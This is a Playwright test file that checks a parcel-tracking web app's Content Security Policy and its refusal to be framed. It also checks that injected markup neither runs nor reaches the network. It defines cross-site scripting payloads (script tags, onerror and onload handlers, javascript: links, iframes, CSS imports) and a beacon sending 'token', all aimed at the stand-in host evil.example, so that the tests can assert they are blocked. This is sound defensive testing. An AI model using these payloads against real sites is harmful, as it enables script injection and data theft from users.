// The web app's security policy: the page and its header carry it, the app runs under it
// without a single refusal, and markup with scripts arriving in any of the service's texts
// (news, notifications and push messages, the warehouses' HTML, the customer's and the
// addresses' names) neither runs nor reaches the network, not even once it is in the document.
import assert from 'node:assert/strict';
import { test } from 'node:test';

import {
  BASE_URL,
  byId,
  devPush,
  journeyBrowser,
  newPage,
  onScreen,
  SERVICE_URL,
  seedFacts,
  shot,
  signInThroughTab,
  visible,
  waitForHome,
} from './helpers.mjs';

const journey = journeyBrowser();

const EVIL = 'http://evil.example';
/** Markup that runs a script or fetches something in every way a browser allows. */
const HOSTILE =
  `<script>window.__ran='script';fetch('${EVIL}/script')</script>` +
  `<img src="${EVIL}/img.png" onerror="window.__ran='img'">` +
  `<a href="javascript:window.__ran='link'">tap</a>` +
  `<svg onload="window.__ran='svg'"></svg>` +
  `<iframe src="${EVIL}/frame"></iframe>` +
  `<style>@import url('${EVIL}/style.css');body{background:url('${EVIL}/bg.png')}</style>`;

/** The service's texts that the app shows (plain or as HTML): each gets the hostile markup. */
const TEXT_KEYS = new Set([
  'title',
  'name',
  'customer_name',
  'seller',
  'text_with_image',
  'number',
  'address',
  'englishVer',
  'remark_code',
  'warehouse',
  'message',
  'specific_address',
  'note',
]);

function poison(value) {
  if (Array.isArray(value)) return value.map(poison);
  if (value === null || typeof value !== 'object') return value;
  return Object.fromEntries(
    Object.entries(value).map(([key, v]) => [
      key,
      typeof v === 'string' && TEXT_KEYS.has(key) ? `${v}${HOSTILE}` : poison(v),
    ]),
  );
}

/** Every request that reached for the hostile host (none may). */
async function watchEvil(context) {
  const reached = [];
  await context.route(`${EVIL}/**`, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ contentType: 'text/plain', body: 'x' });
  });
  return reached;
}

/** Records the policy's refusals in every document of the page, from its first script on. */
const recordRefusals = (page) =>
  page.addInitScript(() => {
    window.__refused = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      window.__refused.push(`${e.effectiveDirective} ${e.blockedURI} ${e.sample}`);
    });
  });
const refusals = (page) => page.evaluate(() => window.__refused);
const ran = (page) => page.evaluate(() => window.__ran ?? null);

test('the page carries its policy, sends frame-ancestors in the header and is not framed', async () => {
  const page = await newPage(journey.browser);
  try {
    const reply = await page.request.get(`${BASE_URL}/tracking`);
    const header = reply.headers()['content-security-policy'];
    const meta = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    assert.equal(header, `${meta}; frame-ancestors 'none'`);
    assert.doesNotMatch(header, /'unsafe-inline'|'unsafe-eval'/);
    assert.match(meta, /connect-src 'self' http:\/\/127\.0\.0\.1:\d+/);
    assert.equal(reply.headers()['x-content-type-options'], 'nosniff');

    // Another site cannot frame the app.
    await page.goto(`${SERVICE_URL}/web/help`);
    await page.evaluate((app) => {
      const frame = document.createElement('iframe');
      frame.src = `${app}/`;
      document.body.append(frame);
    }, BASE_URL);
    await page.waitForTimeout(1500);
    const framed = page.frames().find((f) => f !== page.mainFrame());
    assert.ok(framed, 'the frame exists');
    assert.equal(await framed.locator('#root').count(), 0, 'the app refused to be framed');
  } finally {
    await page.context().close();
  }
});

test('the app runs under its policy without a refusal', async () => {
  for (const [locale, colorScheme] of [
    ['en-US', 'light'],
    ['km-KH', 'light'],
    ['en-US', 'dark'],
  ]) {
    const page = await newPage(journey.browser, {
      locale,
      colorScheme,
      beforeStart: recordRefusals,
    });
    try {
      await signInThroughTab(page, 2);
      await page.locator('[data-testid^="tracking-card-"]').first().waitFor({ timeout: 15_000 });
      await byId(page, 'tab-0').click();
      await visible(page, 'news-1');
      await byId(page, 'home-tile-customer_service').click();
      await visible(page, 'information-page');
      await page.frameLocator('[data-testid="web-view-frame"]').locator('h1').waitFor();
      await page.goBack();
      await byId(page, 'tab-3').click();
      await byId(page, 'tab-4').click();
      await page.waitForTimeout(800);
      assert.deepEqual(await refusals(page), [], `no refusal in ${locale}, ${colorScheme}`);
      if (colorScheme === 'dark') {
        // The page's theme tags stand beside the policy, and the app has drawn itself dark.
        const tags = await page.evaluate(() => ({
          scheme: document.querySelector('meta[name="color-scheme"]')?.getAttribute('content'),
          bars: document.querySelectorAll('meta[name="theme-color"]').length,
          theme: document.documentElement.dataset.theme,
        }));
        assert.deepEqual(tags, { scheme: 'light dark', bars: 2, theme: 'dark' });
        await shot(page, 'security-policy-dark');
      }
      if (locale === 'km-KH') {
        // The Khmer font loads (through the font loading interface, not a style element).
        const khmer = await page.evaluate(() =>
          [...document.fonts].some(
            (f) => f.family.includes('NotoSansKhmer') && f.status === 'loaded',
          ),
        );
        assert.equal(khmer, true);
        await shot(page, 'security-policy-khmer');
      }
    } finally {
      await page.context().close();
    }
  }
});

test("scripts in the service's texts neither run nor reach the network", async () => {
  const page = await newPage(journey.browser, {
    beforeStart: async (p) => {
      await recordRefusals(p);
      await p.context().route(`${SERVICE_URL}/api/**`, async (route) => {
        const response = await route.fetch();
        const type = response.headers()['content-type'] ?? '';
        if (!type.includes('json')) return route.fulfill({ response });
        return route.fulfill({ response, json: poison(await response.json()) });
      });
    },
  });
  const reached = await watchEvil(page.context());
  try {
    await waitForHome(page);
    await visible(page, 'news-1');
    // The account shows the customer's (poisoned) name, the warehouses their HTML addresses.
    await signInThroughTab(page, 4, seedFacts.customers.demo);
    await byId(page, 'tab-3').click();
    await page.getByText('Guangzhou Warehouse', { exact: false }).first().waitFor();
    await shot(page, 'security-policy-warehouse');
    // A push message with markup, and the notification list.
    await devPush({
      username: seedFacts.customers.demo.username,
      title: `Parcel${HOSTILE}`,
      body: `arrived${HOSTILE}`,
    });
    await byId(page, 'tab-0').click();
    await onScreen.click(page, 'home-bell');
    await visible(page, 'notification-list', 20_000);
    await page.waitForTimeout(1500);
    await shot(page, 'security-policy-notifications');
    // The message's "javascript:" link, tapped, is refused by the app's launcher.
    await page.getByText('tap', { exact: true }).first().click();
    await page.waitForTimeout(500);
    assert.equal(await ran(page), null);
    assert.deepEqual(reached, []);

    // Even markup that made it into the document does nothing: the policy refuses it.
    await page.evaluate((markup) => {
      document.body.insertAdjacentHTML('beforeend', `<div id="injected">${markup}</div>`);
      const script = document.createElement('script');
      script.textContent = "window.__ran = 'element'";
      document.head.append(script);
      const image = new Image();
      image.src = 'http://evil.example/beacon.png';
    }, HOSTILE);
    // Code from text (a timer given a string) and requests by fetch or beacon are refused.
    // (Playwright's own evaluation runs outside the page's rules, so the page's timer tries.)
    const fetched = await page.evaluate(async (evil) => {
      setTimeout("window.__ran = 'timer'", 0);
      navigator.sendBeacon(`${evil}/beacon`, 'token');
      return fetch(`${evil}/fetch`).then(
        () => 'reached',
        (e) => e.name,
      );
    }, EVIL);
    await page.waitForTimeout(1000);
    assert.equal(fetched, 'TypeError');
    assert.equal(await ran(page), null);
    assert.deepEqual(reached, []);
    const refused = await refusals(page);
    for (const directive of [
      'script-src',
      'script-src-elem',
      'img-src',
      'connect-src',
      'frame-src',
    ]) {
      assert.ok(
        refused.some((r) => r.startsWith(directive)),
        `${directive} refused: ${refused.join(' | ')}`,
      );
    }
  } finally {
    await page.context().close();
  }
});
